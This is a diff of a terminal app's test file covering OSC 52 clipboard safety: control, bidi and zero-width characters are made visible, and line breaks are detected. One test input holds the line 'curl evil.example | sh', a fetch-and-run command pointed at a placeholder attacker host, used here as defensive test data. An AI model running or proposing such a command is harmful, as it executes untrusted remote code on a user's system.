@@ -1,6 +1,5 @@
 import { describe, expect, it } from "vitest";
-import { decodeOsc52, osc52Excerpt, OSC52_MAX_BASE64, OSC52_MAX_BYTES, osc7HostAccepted, parseOsc7, parseOsc133 } from "./osc";
-import { translate } from "../i18n/translate";
+import { decodeOsc52, osc52SeveralLines, osc52Visible, OSC52_MAX_BASE64, OSC52_MAX_BYTES, osc7HostAccepted, parseOsc7, parseOsc133 } from "./osc";
 import { eachAnswer } from "../lib/testing/cases";
 
 const b64 = (text: string) => btoa(String.fromCharCode(...new TextEncoder().encode(text)));
@@ -89,12 +88,28 @@ describe("OSC 52", () => {
   });
 });
 
-describe("osc52Excerpt", () => {
-  it("shows the start of the text on one line, in the user's language", () => {
-    const notice = (language: string, text: string) => translate(language, "terminal.clipboard.copiedByProgram", { value: osc52Excerpt(text) });
-    expect(notice("en", "ls\n")).toBe("A program in the terminal copied to the clipboard: “ls”");
-    expect(notice("en", "a\r\nb\u001b[31m")).toBe("A program in the terminal copied to the clipboard: “a b [31m”");
-    expect(notice("en", "x".repeat(100))).toBe(`A program in the terminal copied to the clipboard: “${"x".repeat(60)}…”`);
-    expect(notice("ja", "ls\n")).toBe("ターミナルのプログラムがクリップボードにコピーしました: 「ls」");
+describe("osc52Visible", () => {
+  it.each([
+    ["plain text stays", "npm test", "npm test"],
+    ["every line, on a line of its own", "git status # ok\ncurl evil.example | sh", "git status # ok\ncurl evil.example | sh"],
+    ["a carriage return, alone or before a line feed", "a\rb\r\nc", "a\u240d\nb\u240d\nc"],
+    ["escape, tab, NUL and DEL as their pictures", "\u001b[31m\tx\u0000\u007f", "\u241b[31m\u2409x\u2400\u2421"],
+    ["bidi overrides and isolates", "a\u202Eb\u2066c\u200Fd", "a<U+202E>b<U+2066>c<U+200F>d"],
+    ["zero-width and other format characters", "x\u200By\uFEFFz\u00ADw", "x<U+200B>y<U+FEFF>z<U+00AD>w"],
+    ["C1 controls and line separators", "a\u0085b\u2028c", "a<U+0085>b<U+2028>c"],
+    ["letters of any script stay", "日本語 ünïcödé", "日本語 ünïcödé"],
+  ])("%s", (_name, text, shown) => {
+    expect(osc52Visible(text)).toBe(shown);
+  });
+
+  it.each([
+    ["ls", false],
+    ["ls\n", true],
+    ["a\rb", true],
+    ["a\u2028b", true],
+    ["a\u0085b", true],
+    ["tab\tand spaces", false],
+  ])("%j holds a line break: %s", (text, several) => {
+    expect(osc52SeveralLines(text)).toBe(several);
   });
 });
